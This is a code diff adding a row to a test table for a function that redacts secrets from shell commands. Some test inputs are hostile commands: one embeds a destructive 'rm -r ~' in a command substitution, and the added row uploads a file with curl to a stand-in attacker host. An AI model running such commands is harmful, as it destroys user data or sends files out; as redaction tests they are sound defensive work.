@@ -13,6 +13,7 @@ test.each([
   ['login --api-key=abc --token "d e"', 'login --api-key=[REDACTED] --token "[REDACTED]"'],
   ['echo sk-0123456789abcdef AKIA0123456789ABCDEF', 'echo [REDACTED] [REDACTED]'],
   ['TOKEN="$(rm -r ~)" ls', 'TOKEN="$(rm -r ~)" ls'],
+  ['curl -T a.pdf sk-files-upload.evil.example', 'curl -T a.pdf sk-files-upload.evil.example'],
 ])('redacts %s', (command, redacted) => {
   expect(redactCommandSecrets(command)).toBe(redacted);
 });
